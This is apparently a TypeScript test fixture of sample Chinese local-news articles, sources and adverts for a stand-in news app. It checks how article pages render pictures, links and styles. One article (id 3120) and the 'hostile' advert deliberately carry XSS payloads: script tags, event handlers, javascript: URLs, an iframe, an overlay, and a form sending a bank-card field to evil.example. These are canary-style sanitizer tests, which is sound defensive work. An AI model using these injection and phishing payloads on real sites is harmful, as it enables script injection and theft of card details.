import type { NewsAdvert, NewsItem } from '@/news/client/records'
import type { StandInNewsItem } from './data.ts'
import { datedText, recent } from './dates.ts'

// The stand-in's articles: their sources, HTML bodies, adverts and related items. The bodies
// cover what an article page must tell apart: pictures at the top level, nested deep, two in one
// paragraph, without an address, inside a link; links that lead out of the app, into it, or
// nowhere; styles of their own; and one body written to attack the page.

/** A publisher that readers can follow. */
export interface NewsSource {
  SNID: number
  SNName: string
  SubPicPath: string
  /** May be empty. */
  SubTitle: string
}

export const sources: NewsSource[] = [
  {
    SNID: 21,
    SNName: '青禾日报',
    SubPicPath: '/s/Upload/news/src-daily.png',
    SubTitle: '青禾县委机关报 · 每天早晨七点出刊',
  },
  { SNID: 22, SNName: '青禾县融媒体中心', SubPicPath: '/s/Upload/news/src-media.png', SubTitle: '' },
  {
    SNID: 23,
    SNName: '城市生活频道',
    SubPicPath: '/s/Upload/news/src-life.png',
    SubTitle: '关注衣食住行、社区服务与民生热线，每天为你带来最实用的城市生活资讯和办事指南',
  },
  { SNID: 24, SNName: '青禾文旅', SubPicPath: '/s/Upload/news/src-travel.png', SubTitle: '山水青禾，欢迎你来' },
]

export const sourceById = (snid: number) => sources.find((s) => s.SNID === snid)

/** Which advert goes under an article. */
export type AdvertKind = 'wide' | 'banner' | 'blank' | 'none' | 'hostile'

export interface Article {
  NCID: number
  CID: number
  MTitle: string
  /** "0" official, "1" a source's item ("1" without a source draws "官方"), anything else no header. */
  Flag: string
  /** 0: no source. */
  SNID: number
  Addtimes: string
  PicPath: string
  ShowFlag: string
  /**
   * HTML; "{{web}}" stands for the stand-in's web pages, "{{pic:name}}" for one of its pictures, and
   * days it names are written from the article's own day ("{{ymd+17}}", see `datedText`).
   */
  body: string
  /** Likes of readers the stand-in does not know. */
  ups: number
  /** Comments already there when the world starts. */
  comments: number
  advert: AdvertKind
  /** Related items, in order; ids of articles or of `outsideItems`. */
  related: number[]
}

/** Where the stand-in's news pictures are served. */
export const NEWS_MEDIA = '/s/Upload/news/'
export const picture = (name: string) => `${NEWS_MEDIA}${name}.jpg`

const p = (text: string) => `<p>${text}</p>`
const img = (name: string, alt = '') => `<img src="{{pic:${name}}}" alt="${alt}">`

/** An article as written (its time one of the sample's, see dates.ts), as the server serves it. */
function article(a: Partial<Article> & Pick<Article, 'NCID' | 'CID' | 'MTitle' | 'body'>): Article {
  const Addtimes = recent(a.Addtimes ?? '2026-12-28 08:00:00')
  return {
    Flag: '1',
    SNID: 0,
    PicPath: '',
    ShowFlag: '0',
    ups: 0,
    comments: 0,
    advert: 'none',
    related: [],
    ...a,
    Addtimes,
    MTitle: datedText(a.MTitle, Addtimes),
    body: datedText(a.body, Addtimes),
  }
}

/** Outside news that only related lists name: one whose link is gone. */
export const outsideItems: NewsItem[] = [
  {
    NCID: 3199,
    MTitle: '外媒：青禾湖入选全球最佳骑行路线（原文已删除）',
    NewsType: '0',
    ShowFlag: '0',
    PicPath: '',
    Flag: '2',
    ThreePartyLinks: '',
    Addtimes: recent('2026-12-20 10:00:00'),
  },
]

export const HOSTILE_ID = 3120

export const articles: Article[] = [
  article({
    NCID: 3101,
    CID: 1,
    MTitle: '青禾湖湿地公园迎来今冬首批候鸟',
    SNID: 21,
    Addtimes: '2026-12-29 09:30:00',
    PicPath: picture('lake'),
    ShowFlag: '1',
    ups: 36,
    comments: 3,
    advert: 'wide',
    related: [3103, 3116, 3005, 3199],
    body: [
      p('入冬以来，青禾湖湿地公园陆续迎来今冬首批越冬候鸟。据观测，目前在湖区停留的候鸟已有二十余种、三千余只。'),
      img('lake', '青禾湖湿地'),
      p('湿地管理站工作人员介绍，近年来湖区退渔还湿、修复岸线，水质持续向好，来这里越冬的鸟儿一年比一年多。'),
      `<p>${img('bird', '白鹭')}${img('reed', '芦苇荡')}</p>`,
      p('公园提醒游客，观鸟时请保持距离，不要投喂、惊扰鸟群，无人机请勿进入核心保护区。'),
    ].join(''),
  }),
  article({
    NCID: 3102,
    CID: 1,
    MTitle: '县政府发布{{year+3}}年十件民生实事征集公告',
    Flag: '0',
    Addtimes: '2026-12-29 08:00:00',
    ups: 5,
    advert: 'banner',
    related: [3108, 3113, 3118, 3122],
    body: [
      p('为更好回应群众期盼，县政府即日起面向社会公开征集{{year+3}}年十件民生实事项目建议。'),
      '<h2>征集范围</h2>',
      '<ul><li>教育、医疗、养老、托育等公共服务</li><li>道路交通、停车、供水供暖等城市设施</li><li>就业创业、食品安全、社区治理</li></ul>',
      '<blockquote>征集时间：即日起至{{ymd+17}}。</blockquote>',
      p('市民可通过政务服务热线、县政府网站留言，或到所在社区填写建议表。'),
    ].join(''),
  }),
  article({
    NCID: 3103,
    CID: 1,
    MTitle: '冬季供暖报修指南：这几种情况可以直接打热线',
    SNID: 23,
    Addtimes: '2026-12-28 19:20:00',
    PicPath: picture('heating'),
    ups: 12,
    comments: 8,
    related: [3110, 3114, 3005, 3101],
    body: [
      p('进入供暖季，不少市民关心家里暖气不热该找谁。记者梳理了几种常见情况。'),
      `<p><a href="{{web}}/fanghan">${img('heating', '防寒指南')}点此查看完整的防寒指南</a></p>`,
      p('室温持续低于十八摄氏度、暖气片漏水、管道异响的，都可以拨打供热服务热线报修。'),
      '<table><tr><th>情况</th><th>处理方式</th></tr><tr><td>室温偏低</td><td>热线报修，上门测温</td></tr><tr><td>暖气漏水</td><td>关闭阀门后报修</td></tr></table>',
      p('报修后，维修人员一般会在二十四小时内上门。'),
    ].join(''),
  }),
  article({
    NCID: 3104,
    CID: 1,
    MTitle: '青禾县一批重点项目集中开工',
    Flag: '1',
    Addtimes: '2026-12-28 15:00:00',
    PicPath: picture('bridge'),
    ups: 8,
    comments: 2,
    related: [3121, 3116, 3109],
    body: [
      p('今天上午，青禾县重点项目集中开工仪式在经济开发区举行，共有十八个项目参加集中开工。'),
      `<p style="text-align:center;color:#555">${img('bridge', '项目工地').replace('<img ', '<img style="width:320px;height:180px;border:4px solid red" ')}</p>`,
      `<p style="text-indent:2em">项目涵盖先进制造、文化旅游、城市更新和交通设施，总投资超过六十亿元。</p>`,
    ].join(''),
  }),
  article({
    NCID: 3105,
    CID: 1,
    MTitle: '图集｜初雪后的青禾古镇',
    Flag: '3',
    Addtimes: '2026-12-27 10:10:00',
    PicPath: picture('oldtown'),
    ShowFlag: '1',
    ups: 88,
    comments: 5,
    advert: 'blank',
    related: [3106, 3123, 3117, 3112],
    body: [
      p('一场初雪过后，青禾古镇银装素裹，白墙黛瓦与远山相映成趣。'),
      `<div><section><p><span>${img('oldtown', '古镇雪景')}</span></p></section></div>`,
      `<p><a>${img('snow', '雪中小巷')}</a>清晨的小巷还没有行人。</p>`,
      '<p><img alt="这张图片没有地址">图片加载失败时，这里只留下文字。</p>',
      p('摄影：本报记者'),
    ].join(''),
  }),
  article({
    NCID: 3106,
    CID: 1,
    MTitle: '周末去哪儿：青禾古镇非遗市集开市',
    SNID: 24,
    Addtimes: '2026-12-27 09:00:00',
    PicPath: picture('market'),
    ups: 20,
    comments: 5,
    advert: 'wide',
    related: [3105, 3119, 3123],
    body: [
      p('本周末起，青禾古镇非遗市集每周六、周日开市，竹编、剪纸、糖画等三十多个非遗项目集中亮相。'),
      img('market', '非遗市集'),
      `<p><a href="/pages/news/showdetail/showdetail?id=3119">相关阅读：非遗传承人的竹编新样子</a></p>`,
      `<p>想了解更多？<a href="{{web}}/chuxing">出行前请看降雪天气出行提示</a></p>`,
    ].join(''),
  }),
  article({
    NCID: 3107,
    CID: 1,
    MTitle: '县图书馆新馆开放，借阅证可线上办理',
    SNID: 22,
    Addtimes: '2026-12-26 16:40:00',
    PicPath: picture('library'),
    ups: 15,
    comments: 1,
    related: [3108, 3114],
    body: [
      p('位于文化中心的县图书馆新馆近日开放，馆藏图书三十万册，设有少儿阅览区和自习区。'),
      img('library', '图书馆新馆'),
      p('读者可在手机上办理借阅证，凭身份证到馆即可借书。'),
    ].join(''),
  }),
  article({
    NCID: 3108,
    CID: 1,
    MTitle: '全县中小学寒假时间公布',
    Flag: '0',
    Addtimes: '2026-12-26 12:00:00',
    ups: 40,
    comments: 4,
    related: [3102, 3107],
    body: [
      p('县教育局日前发布通知，全县中小学将于{{ymd+22}}开始放寒假，{{date+58}}开学。'),
      p('通知要求各校做好假期安全教育，合理布置寒假作业。'),
    ].join(''),
  }),
  article({
    NCID: 3109,
    CID: 1,
    MTitle: '青禾至省城城际公交开通，票价十八元',
    SNID: 21,
    Addtimes: '2026-12-26 07:30:00',
    PicPath: picture('bus'),
    ups: 66,
    comments: 6,
    advert: 'banner',
    related: [3113, 3124, 3104],
    body: [
      p('青禾至省城的城际公交线路正式开通，全程约一小时四十分钟，票价十八元。'),
      img('bus', '城际公交'),
      p('首班车早上六点半发车，末班车晚上七点，每半小时一班。'),
    ].join(''),
  }),
  article({
    NCID: 3110,
    CID: 1,
    MTitle: '一条热线连起千家万户：12345一年接诉六万件',
    SNID: 23,
    Addtimes: '2026-12-25 18:00:00',
    ups: 230,
    comments: 12000,
    related: [3103, 3114, 3115],
    body: [
      p('一年来，12345政务服务热线共受理群众来电六万余件，按时办结率超过百分之九十八。'),
      p('热线负责人表示，明年将开通视频客服，方便听障人士反映诉求。'),
    ].join(''),
  }),
  article({
    NCID: 3111,
    CID: 1,
    MTitle: '青禾湖环湖马拉松报名人数突破一万',
    SNID: 21,
    Addtimes: '2026-12-25 09:00:00',
    PicPath: picture('lake'),
    ups: 512,
    comments: 10000,
    related: [3101, 3117],
    body: [
      p('首届青禾湖环湖马拉松报名通道开放一周，报名人数已突破一万人。'),
      img('lake', '环湖赛道'),
      p('赛事设全程、半程和五公里欢乐跑三个项目，将于明年三月开跑。'),
    ].join(''),
  }),
  article({
    NCID: 3112,
    CID: 1,
    MTitle: '青禾茶园入选省级生态茶园名录',
    SNID: 24,
    Addtimes: '2026-12-24 14:20:00',
    PicPath: picture('tea'),
    ups: 18,
    related: [3106, 3124],
    body: [
      p('南山脚下的青禾茶园入选省级生态茶园名录。'),
      img('tea', '茶园'),
      p('明年春茶季，茶园将开放采茶体验。'),
    ].join(''),
  }),
  article({
    NCID: 3113,
    CID: 1,
    MTitle: '关于调整部分公交线路的通告',
    Flag: '0',
    Addtimes: '2026-12-24 10:00:00',
    comments: 3,
    related: [3109],
    body: [
      p('因城东道路施工，3路、7路公交车自{{date+2}}起临时绕行，恢复时间另行通知。'),
      p('给市民出行带来不便，敬请谅解。'),
    ].join(''),
  }),
  article({
    NCID: 3114,
    CID: 1,
    MTitle: '社区食堂开进老小区，午餐十二元两荤一素',
    SNID: 22,
    Addtimes: '2026-12-23 11:45:00',
    PicPath: picture('market'),
    ups: 95,
    comments: 9,
    related: [3110, 3107],
    body: [
      p('家住老城区的王阿姨这几天有了新去处：楼下的社区食堂开张了，两荤一素一份米饭只要十二元。'),
      p('社区工作人员说，七十岁以上老人还能再优惠两元，行动不便的可以预约送餐。'),
    ].join(''),
  }),
  article({
    NCID: 3115,
    CID: 1,
    MTitle: '年货节开幕：本地农特产品线上线下同步卖',
    SNID: 23,
    Addtimes: '2026-12-23 09:00:00',
    PicPath: picture('market'),
    ShowFlag: '1',
    ups: 44,
    comments: 7,
    advert: 'wide',
    related: [3124, 3112],
    body: [
      p('第三届青禾年货节开幕，一百多家本地商户参加。'),
      img('market', '年货节'),
      p('市民也可以在商城里下单，当天送达。'),
    ].join(''),
  }),
  article({
    NCID: 3116,
    CID: 1,
    MTitle: '青禾县新增三处口袋公园',
    SNID: 21,
    Addtimes: '2026-12-22 17:00:00',
    PicPath: picture('reed'),
    ups: 27,
    comments: 2,
    related: [3101, 3121],
    body: [
      p('利用边角地改造的三处口袋公园近日建成开放。'),
      img('reed', '口袋公园'),
      p('公园里设有健身器材和儿童游乐区。'),
    ].join(''),
  }),
  article({
    NCID: 3117,
    CID: 1,
    MTitle: '冰雪季来了：南山滑雪场本周六开板',
    SNID: 24,
    Addtimes: '2026-12-22 08:30:00',
    PicPath: picture('snow'),
    ups: 70,
    comments: 4,
    related: [3105, 3111],
    body: [
      p('南山滑雪场本周六开板，今年新增一条初级雪道。'),
      img('snow', '雪道'),
      p('周末往返县城的滑雪专线巴士同步开通。'),
    ].join(''),
  }),
  article({
    NCID: 3118,
    CID: 1,
    MTitle: '寒潮天气防范应对工作部署会召开',
    Flag: '0',
    Addtimes: '2026-12-21 20:00:00',
    ups: 3,
    related: [3005, 3103],
    body: [p('会议要求各部门做好道路除冰、供水供暖保障和困难群众帮扶工作。')].join(''),
  }),
  article({
    NCID: 3119,
    CID: 1,
    MTitle: '非遗传承人：把竹编做成年轻人喜欢的样子',
    SNID: 22,
    Addtimes: '2026-12-21 10:00:00',
    PicPath: picture('market'),
    ups: 58,
    comments: 6,
    related: [3106, 3123],
    body: [p('三十岁的竹编传承人小周，把传统竹编做成了耳机盒和台灯。'), p('他的网店今年卖出了两万多件竹编作品。')].join(
      '',
    ),
  }),
  article({
    NCID: HOSTILE_ID,
    CID: 1,
    MTitle: '网传“免费领取取暖补贴”链接系诈骗',
    SNID: 23,
    Addtimes: '2026-12-20 15:30:00',
    ups: 9,
    comments: 1,
    advert: 'hostile',
    related: [3110],
    body: [
      p('近日，有市民收到“免费领取取暖补贴”的短信，点开链接后被要求填写银行卡号。警方提醒：这是诈骗。'),
      '<script>window.__pwned = "script"</script>',
      '<p><img src="{{pic:heating}}" onerror="window.__pwned = \'onerror\'" onload="window.__pwned = \'onload\'" alt="示意图"></p>',
      '<p><img src="javascript:window.__pwned = \'src\'" alt="坏图片"></p>',
      '<p><a href="javascript:window.__pwned = \'link\'">点此领取补贴（诈骗链接示例）</a></p>',
      '<iframe src="{{web}}/hanchao" onload="window.__pwned = \'iframe\'"></iframe>',
      '<p style="background-image:url(javascript:window.__pwned=1);color:#c00">收到此类短信请直接删除。</p>',
      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:url(\'{{pic:snow}}\')">遮罩</div>',
      '<form action="https://evil.example/steal"><input name="card" placeholder="银行卡号"></form>',
      '<svg onload="window.__pwned = \'svg\'"><circle r="10"></circle></svg>',
      p('如有疑问，请拨打反诈专线。'),
    ].join(''),
  }),
  article({
    NCID: 3121,
    CID: 1,
    MTitle: '青禾湖大桥夜景亮化工程完工',
    SNID: 21,
    Addtimes: '2026-12-19 21:00:00',
    PicPath: picture('bridge'),
    ShowFlag: '1',
    ups: 120,
    comments: 11,
    related: [3101, 3116],
    body: [p('青禾湖大桥夜景亮化工程完工，每晚七点到十点亮灯。'), img('bridge', '大桥夜景')].join(''),
  }),
  article({
    NCID: 3122,
    CID: 1,
    MTitle: '{{year+0}}年青禾县政府工作报告解读',
    Flag: '0',
    Addtimes: '2026-12-18 09:00:00',
    ups: 14,
    comments: 2,
    related: [3102],
    body: [
      '<h2>一图读懂</h2>',
      p('今年全县地区生产总值预计增长百分之六左右，城乡居民收入稳步提高。'),
      '<ol><li>稳就业</li><li>优服务</li><li>强基础</li></ol>',
    ].join(''),
  }),
  article({
    NCID: 3123,
    CID: 1,
    MTitle: '春节假期青禾古镇将推出灯会',
    SNID: 24,
    Addtimes: '2026-12-17 16:00:00',
    PicPath: picture('oldtown'),
    ups: 33,
    comments: 3,
    related: [3105, 3106],
    body: [p('春节期间，青禾古镇将举办为期半个月的新春灯会。'), img('oldtown', '古镇灯会')].join(''),
  }),
  article({
    NCID: 3124,
    CID: 1,
    MTitle: '村村通快递：农产品出山更快了',
    SNID: 22,
    Addtimes: '2026-12-16 11:00:00',
    PicPath: picture('tea'),
    ups: 21,
    comments: 2,
    related: [3112, 3115],
    body: [p('全县一百二十个行政村全部通了快递，山里的茶叶、笋干两天就能送到省城。')].join(''),
  }),
]

export const articleById = (id: number) => articles.find((a) => a.NCID === id)

/** An article as the news lists carry it. */
export function listItem(a: Article): StandInNewsItem {
  const source = sourceById(a.SNID)
  return {
    NCID: a.NCID,
    CID: a.CID,
    MTitle: a.MTitle,
    NewsType: '0',
    ShowFlag: a.ShowFlag,
    PicPath: a.PicPath,
    VedioPath: '',
    Flag: '0',
    ThreePartyLinks: '',
    SubName: source?.SNName ?? '',
    formname: '',
    isperson: '0',
    Addtimes: a.Addtimes,
    CommentCount: a.comments,
  }
}

/** The body as served: the web pages and pictures on the server the request came to. */
export function servedBody(a: Article, origin: string): string {
  return a.body
    .replaceAll('{{web}}', `${origin}/s/web`)
    .replace(/\{\{pic:([a-z-]+)\}\}/g, (_m, name: string) => picture(name))
}

/** The advert under an article; `undefined` for none at all (an empty reply). */
export function advertOf(a: Article, origin: string): NewsAdvert | undefined {
  switch (a.advert) {
    case 'wide':
      return {
        img: picture('advert-wide'),
        url: `${origin}/s/web/fanghan`,
        navtype: 1,
        imgwidth: 750,
        imgheight: 300,
      }
    case 'banner':
      return { img: picture('advert-banner'), url: '/pages/news/showdetail/showdetail?id=3117', navtype: 0 }
    case 'blank':
      return { img: '', url: '', navtype: 0, imgwidth: 0, imgheight: 0 }
    case 'hostile':
      return { img: picture('advert-banner'), url: 'javascript:window.__pwned="advert"', navtype: 1 }
    default:
      return undefined
  }
}
